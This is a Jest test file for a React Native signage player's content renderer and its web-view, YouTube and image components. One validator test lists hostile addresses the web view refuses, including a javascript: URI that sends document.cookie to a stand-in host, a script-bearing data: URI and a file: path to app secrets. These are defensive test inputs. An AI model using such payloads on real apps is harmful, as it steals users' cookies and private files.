import { act, render, screen } from '@testing-library/react-native';
import { Provider } from 'react-redux';

import { createStore } from '../store';
import { Logger } from '../platform/Logger';
import type { AssetRecord } from '../model/types';
import { PAGE_DRAWN_MESSAGE } from '../shared/pageText';
import { ContentRenderer, renderContent } from './ContentRenderer';
import { OnlineVideoBrightsignComponent } from './players/OnlineVideoBrightsignComponent';
import { VideoComponent } from './players/VideoComponent';
import { WEB_VIEW_USER_AGENT } from './players/WebViewComponent';
import { YOUTUBE_PAGE_BASE_URL } from './players/YoutubeComponent';

jest.mock('./media/VideoViews', () => {
  const React = jest.requireActual('react');
  const { View } = jest.requireActual('react-native');
  const Fake = (props: Record<string, unknown>) => React.createElement(View, props);
  return { PrimaryVideoView: Fake, SecondaryVideoView: Fake };
});

const item = (assetType: string, extra: Record<string, unknown> = {}) =>
  ({
    id: 5,
    name: 'item',
    assetData: { assetType },
    uri: 'https://example.com/page',
    externalUrl: null,
    downloadedAt: null,
    auxData: null,
    playableOffline: false,
    ...extra,
  }) as AssetRecord;

afterEach(() => jest.restoreAllMocks());

const section = { id: 31, loopId: 2, left: 0, top: 0, width: 50, height: 100 };

function renderItem(record: AssetRecord, onError = jest.fn(), onDrawn?: () => void) {
  const store = createStore({ auth: { screenInfo: {} } });
  render(
    <Provider store={store}>
      <ContentRenderer item={record} layoutSection={section} onError={onError} onDrawn={onDrawn} />
    </Provider>,
  );
  return onError;
}

const drawn = () =>
  [
    'content-image',
    'content-video',
    'content-webview',
    'content-youtube',
    'menu-board',
    'order-ready-board',
    'text-post',
  ].filter((id) => screen.queryByTestId(id));

describe('ContentRenderer', () => {
  it.each([
    ['Ads::Image', ['content-image']],
    ['Ads::Video', []],
    ['OnlineVideo', ['content-video']],
    ['Web', ['content-webview']],
    ['YouTube', ['content-youtube']],
    ['CastDesign', []],
    ['Store::Apps::GoogleTraffic', []],
    ['Apps::PowerBi::PowerBiReport', []],
    ['Apps::PowerBi::PowerBiDashboard', []],
    ['WeatherWidget', []],
    ['DynamicPricing::MenuBoard', ['menu-board']],
    ['OrderReadyBoard', ['order-ready-board']],
    ['Ads::TextPost', ['text-post']],
    ['Something::New', []],
  ])('%s draws %p', (assetType, expected) => {
    const info = jest.spyOn(Logger, 'info');
    renderItem(item(assetType));
    expect(screen.getByTestId('content-renderer')).toBeTruthy();
    expect(drawn()).toEqual(expected);
    expect(info).toHaveBeenCalledWith('ContentRenderer: Rendering component', {
      assetType,
      itemId: 5,
      layoutSection: 31,
    });
  });

  it('draws the streamed video on BrightSign players as nothing', () => {
    const props = { item: item('OnlineVideo'), layoutSection: section, onError: jest.fn() };
    expect(renderContent(props, { isBrightsign: true })?.type).toBe(OnlineVideoBrightsignComponent);
    expect(renderContent(props, { isBrightsign: false })?.type).toBe(VideoComponent);
    expect(renderContent({ ...props, item: item('toString') }, { isBrightsign: false })).toBeNull();
  });

  const tell = (testId: string, prop: string, ...args: unknown[]) =>
    act(() => screen.getByTestId(testId).props[prop](...args));

  it.each<[string, AssetRecord, () => void, () => void]>([
    [
      'a web page once it has loaded',
      item('Web'),
      () => undefined,
      () => tell('content-webview', 'onLoadEnd'),
    ],
    [
      'a YouTube video once its page says the player is ready or playing, not at the page load',
      item('YouTube', { uri: 'https://youtu.be/dQw4w9WgXcQ' }),
      () => {
        tell('content-youtube', 'onLoadEnd');
        tell('content-youtube', 'onMessage', { nativeEvent: { data: 'something else' } });
      },
      () => tell('content-youtube', 'onMessage', { nativeEvent: { data: PAGE_DRAWN_MESSAGE } }),
    ],
    [
      'a stream at its first frame',
      item('OnlineVideo'),
      () => undefined,
      () => tell('content-video', 'onReady'),
    ],
  ])('counts as drawn %s', (_label, record, before, draw) => {
    const onDrawn = jest.fn();
    renderItem(record, jest.fn(), onDrawn);
    before();
    expect(onDrawn).not.toHaveBeenCalled();
    draw();
    expect(onDrawn).toHaveBeenCalled();
  });

  it('counts a stream on BrightSign players as drawn when it mounts: the page cannot see it', () => {
    const onDrawn = jest.fn();
    render(<OnlineVideoBrightsignComponent onDrawn={onDrawn} />);
    expect(onDrawn).toHaveBeenCalledTimes(1);
  });

  it('hands errors of the drawn component to the zone', () => {
    const onError = renderItem(item('Web'));
    act(() =>
      screen.getByTestId('content-webview').props.onError({ nativeEvent: { description: 'net::ERR' } }),
    );
    expect(onError).toHaveBeenCalledWith({ description: 'net::ERR' });
  });
});

describe('WebViewComponent', () => {
  // Addresses a "Web" item may not open in the app's web view; the zone skips the item.
  it.each([
    ['javascript:', 'javascript:fetch("https://x.example/?"+document.cookie)'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.example;end'],
    ['file:', 'file:///data/data/com.tervalo.player/files/secret'],
    ['upper-case scheme', 'JavaScript:alert(1)'],
    ['content:', 'content://com.android.contacts/contacts'],
    ['a relative address', '/menu.html'],
    ['not an address', 'http://'],
  ])('refuses a %s address and skips the item', (_kind, uri) => {
    jest.spyOn(Logger, 'warn').mockImplementation(() => undefined);
    const onError = renderItem(item('Web', { uri }));
    expect(screen.queryByTestId('content-webview')).toBeNull();
    expect(onError).toHaveBeenCalledTimes(1);
    expect(Logger.warn).toHaveBeenCalledWith('Web page address is not an http(s) page, not shown', { uri });
  });

  it.each(['https://example.com/page', 'http://intranet.local/board'])('opens %s', (uri) => {
    const onError = renderItem(item('Web', { uri }));
    expect(screen.getByTestId('content-webview').props.source).toEqual({ uri });
    expect(onError).not.toHaveBeenCalled();
  });

  it("loads the page with scripting, storage and the player's user agent, unfiltered for zone items", () => {
    renderItem(item('Web'));
    const view = screen.getByTestId('content-webview');
    expect(view.props.source).toEqual({ uri: 'https://example.com/page' });
    expect(view.props.userAgent).toBe(WEB_VIEW_USER_AGENT);
    expect(WEB_VIEW_USER_AGENT).toMatch(/^Tervalo Android App\/2\.0 \(.+; .+\)$/);
    expect(view.props).toMatchObject({
      javaScriptEnabled: true,
      domStorageEnabled: true,
      scrollEnabled: true,
    });
    expect(view.props.onShouldStartLoadWithRequest).toBeUndefined();
  });

  it.each([
    [true, 'https://example.com/page/next', true],
    [true, 'https://other.example/', false],
    [false, 'https://other.example/', true],
  ])('hotspot page, preventLeavingWebsite %p: %s allowed %p', (prevent, url, allowed) => {
    renderItem(item('Web', { hotspot: true, preventLeavingWebsite: prevent }));
    const filter = screen.getByTestId('content-webview').props.onShouldStartLoadWithRequest;
    expect(filter({ url, isTopFrame: true })).toBe(allowed);
  });

  it.each([
    ['https://shop.example/offers', true],
    // The page's address as the start of another host's name is still another site.
    ['https://shop.example.other.net/', false],
    ['https://shop.example:8443/', false],
  ])('a hotspot page at a bare site address keeps to that site: %s allowed %p', (url, allowed) => {
    renderItem(item('Web', { hotspot: true, preventLeavingWebsite: true, uri: 'https://shop.example' }));
    const filter = screen.getByTestId('content-webview').props.onShouldStartLoadWithRequest;
    expect(filter({ url, isTopFrame: true })).toBe(allowed);
  });

  it('places a hotspot page in its box above the zone', () => {
    renderItem(item('Web', { hotspot: true, layout: { top: 10, left: '5', width: 50, height: 40 } }));
    const box = screen.getByTestId('content-webview-box');
    expect(box.props.style).toMatchObject({
      position: 'absolute',
      zIndex: 10000,
      top: '10%',
      left: '5%',
      width: '50%',
      height: '40%',
    });
  });
});

describe('YoutubeComponent', () => {
  it('shows the built page on its own base address, autoplaying on black', () => {
    renderItem(item('YouTube', { uri: 'https://www.youtube.com/watch?v=dQw4w9WgXcQ&t=3', captions: 'en' }));
    const view = screen.getByTestId('content-youtube');
    expect(view.props.source.baseUrl).toBe(YOUTUBE_PAGE_BASE_URL);
    expect(YOUTUBE_PAGE_BASE_URL).toMatch(/^https:\/\/[^/]+$/);
    expect(view.props.source.html).toContain('"videoId":"dQw4w9WgXcQ"');
    expect(view.props.source.html).toContain('"cc_load_policy":1');
    expect(view.props.mediaPlaybackRequiresUserAction).toBe(false);
  });
});

describe('ImageComponent', () => {
  it('fetches an image without a record address from its media address, new at every mount', () => {
    jest.spyOn(Date, 'now').mockReturnValue(1700000000123);
    renderItem(item('Ads::Image', { uri: null, externalUrl: 'https://media.example/p.jpg' }));
    const image = screen.getByTestId('content-image');
    expect(image.props.source).toEqual({ uri: 'https://media.example/p.jpg?time=1700000000123' });
    expect(image.props.resizeMode).toBe('stretch');
  });
});
